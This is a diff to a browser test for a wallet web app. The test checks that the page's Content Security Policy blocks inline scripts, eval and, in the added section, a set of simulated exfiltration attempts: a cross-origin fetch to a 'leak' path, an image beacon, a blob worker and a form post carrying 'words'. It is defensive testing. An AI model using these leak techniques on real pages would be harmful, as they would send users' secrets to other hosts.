@@ -4,7 +4,11 @@
 import assert from "node:assert/strict";
 import { dirname, resolve } from "node:path";
 import { fileURLToPath } from "node:url";
-import { contentSecurityPolicy, hasInlineScript } from "../scripts/content_security.mjs";
+import {
+  contentSecurityPolicy,
+  hasInlineScript,
+  metaContentSecurityPolicy,
+} from "../scripts/content_security.mjs";
 import { restoreFromWords } from "./helpers.mjs";
 
 const root = resolve(dirname(fileURLToPath(import.meta.url)), "..");
@@ -29,9 +33,9 @@ export async function theBuiltPageRefusesAnInlineScriptAndEvalAndTheAppStillWork
   assert.equal(response.headers()["content-security-policy"], contentSecurityPolicy);
   const html = await response.text();
   assert.equal(hasInlineScript(html), false, "the page holds no inline script");
-  assert.match(
-    html,
-    /<meta http-equiv="Content-Security-Policy" content="script-src 'self'; object-src 'none'; base-uri 'none'"/,
+  assert.ok(
+    html.includes(`<meta http-equiv="Content-Security-Policy" content="${metaContentSecurityPolicy}"`),
+    "the page carries the policy",
   );
 
   // The app runs under it: a wallet is made and opened.
@@ -82,6 +86,90 @@ export async function theBuiltPageRefusesAnInlineScriptAndEvalAndTheAppStillWork
   );
   assert.ok(tried.refused.includes("script-src-elem"), tried.refused.join(", "));
   assert.ok(tried.refused.includes("script-src"), tried.refused.join(", "));
+  // What it would try next to get something out: a fetch to another origin, an image beacon, a form
+  // sent elsewhere, a worker made from a blob. The policy stops each before any request leaves.
+  const outside = baseUrl.replace("127.0.0.1", "localhost");
+  const callingOut = await page.evaluate(async (elsewhere) => {
+    // Reports come as tasks in the order of the refusals: once the report of a refusal made after an
+    // attempt is in (an inline script's), the attempt's own report is in too, if it was refused.
+    const reportsIn = () =>
+      new Promise((done) => {
+        const seen = (event) => {
+          if (event.effectiveDirective !== "script-src-elem") return;
+          document.removeEventListener("securitypolicyviolation", seen);
+          done();
+        };
+        document.addEventListener("securitypolicyviolation", seen);
+        const marker = document.createElement("script");
+        marker.textContent = "window.__markerRan = true;";
+        document.head.append(marker);
+      });
+    const refusedNow = async (directive, attempt) => {
+      const before = window.__refused.length;
+      await attempt();
+      await reportsIn();
+      return window.__refused.slice(before).some((r) => r.startsWith(`${directive} `));
+    };
+    const fetchRefused = await refusedNow("connect-src", () =>
+      fetch(`${elsewhere}leak?words=x`, { mode: "no-cors" }).catch(() => {}),
+    );
+    const beaconRefused = await refusedNow(
+      "img-src",
+      () =>
+        new Promise((done) => {
+          const img = new Image();
+          img.onload = done;
+          img.onerror = done;
+          img.src = `${elsewhere}beacon.gif?words=x`;
+        }),
+    );
+    const workerRefused = await refusedNow(
+      "worker-src",
+      () =>
+        new Promise((done) => {
+          const w = new Worker(
+            URL.createObjectURL(new Blob(["postMessage(1)"], { type: "text/javascript" })),
+          );
+          w.onmessage = done;
+          w.onerror = done;
+        }),
+    );
+    // A form sent elsewhere shows the page nothing: its refusal's report, or its answer in the frame.
+    const frame = document.createElement("iframe");
+    frame.name = "__formTarget";
+    const blank = new Promise((done) => {
+      frame.onload = done;
+    });
+    document.body.append(frame);
+    await blank;
+    const formOutcome = new Promise((done) => {
+      frame.onload = () => done("sent");
+      document.addEventListener("securitypolicyviolation", (event) => {
+        if (event.effectiveDirective === "form-action") done("refused");
+      });
+    });
+    const form = document.createElement("form");
+    form.method = "post";
+    form.action = `${elsewhere}collect`;
+    form.target = "__formTarget";
+    document.body.append(form);
+    form.submit();
+    return {
+      fetchRefused,
+      beaconRefused,
+      workerRefused,
+      form: await formOutcome,
+      markerRan: window.__markerRan === true,
+    };
+  }, outside);
+  assert.deepEqual(callingOut, {
+    fetchRefused: true,
+    beaconRefused: true,
+    workerRefused: true,
+    form: "refused",
+    markerRan: false,
+  });
+
   // The only console errors are the policy's own refusals.
   assert.ok(consoleErrors.length > 0);
   for (const error of consoleErrors) assert.match(error, /Content Security Policy/, error);
